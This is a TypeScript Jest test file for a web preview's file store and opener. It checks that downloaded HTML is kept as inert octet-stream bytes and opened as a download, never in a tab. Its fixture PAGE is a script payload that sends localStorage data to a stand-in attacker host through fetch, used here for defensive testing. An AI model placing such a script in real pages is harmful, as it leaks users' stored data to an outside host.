/*
 * Exercises the web file store and the web opener together, since the opener finds a file's name
 * in the store's module-level map. Browser object URLs, fetch and links are replaced by recorders,
 * so each test can see which blobs are still held and which downloads were clicked.
 */
import { type FileName, asFileName } from '.';
import { webFileOpener } from '../file_opener/web';
import { webFiles } from './web';

const PAGE = '<script>fetch("//evil.example/?" + localStorage.length)</script>';
const name = (text: string) => asFileName(text) as FileName;

describe('downloads in the web preview', () => {
  // Not reset between tests, because the store's map outlives them. Restarting at 1 would give the
  // second test's page.html the URI still kept for report.html, and the opener would find that
  // name first.
  let made = 0;
  let blobs: Map<string, Blob>;
  let clicked: { href: string; download: string }[];
  let tabs: jest.Mock;

  beforeEach(() => {
    blobs = new Map();
    clicked = [];
    // The browser's object URLs, fetch, links and tabs, as far as these files use them.
    jest.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
      const uri = `blob:http://127.0.0.1:8090/${++made}`;
      blobs.set(uri, blob as Blob);
      return uri;
    });
    jest.spyOn(URL, 'revokeObjectURL').mockImplementation((uri: string) => void blobs.delete(uri));
    // Builds a new response for each call, since a body can be read only once.
    jest
      .spyOn(global, 'fetch')
      .mockImplementation(async () => new Response(new Blob([PAGE], { type: 'text/html' })));
    const link = {
      href: '',
      download: '',
      // Every `createElement` returns this one link, so a click copies its values before a later
      // open overwrites them.
      click: () => clicked.push({ href: link.href, download: link.download }),
    };
    Object.assign(global, {
      document: { createElement: () => link },
      open: jest.fn(() => null),
    });
    tabs = jest.mocked(window.open);
  });
  afterEach(() => jest.restoreAllMocks());

  it('keeps every file as plain bytes, whatever type it was served with', async () => {
    const fetched = await webFiles.fetchToTemp('http://127.0.0.1/report.html', [], {
      maxBytes: 1e9,
      credentials: true,
    });
    const kept = await webFiles.keepDownload(fetched, name('report.html'));
    const written = await webFiles.writeDownload(name('page.html'), btoa(PAGE));
    for (const file of [kept, written]) {
      // The fetched page came as text/html, so this type proves that the store retyped the blob.
      expect(blobs.get(file.uri)?.type).toBe('application/octet-stream');
      expect(await blobs.get(file.uri)?.text()).toBe(PAGE);
    }
    expect(clicked).toEqual([]);
  });

  it('opens a kept file as a download of its name, never in a tab', async () => {
    const file = await webFiles.writeDownload(name('page.html'), btoa(PAGE));
    await webFileOpener.open(file.uri);
    expect(clicked).toEqual([{ href: file.uri, download: 'page.html' }]);
    await expect(webFileOpener.open('blob:http://127.0.0.1/other')).rejects.toThrow();
    expect(tabs).not.toHaveBeenCalled();
  });

  it('releases the file a new one of the same name replaces', async () => {
    const first = await webFiles.writeDownload(name('a.csv'), btoa('1'));
    const second = await webFiles.writeDownload(name('a.csv'), btoa('2'));
    expect([blobs.has(first.uri), blobs.has(second.uri)]).toEqual([false, true]);
    // The name now maps to the second URI, so looking up the first finds nothing and `open`
    // throws.
    await expect(webFileOpener.open(first.uri)).rejects.toThrow();
  });
});
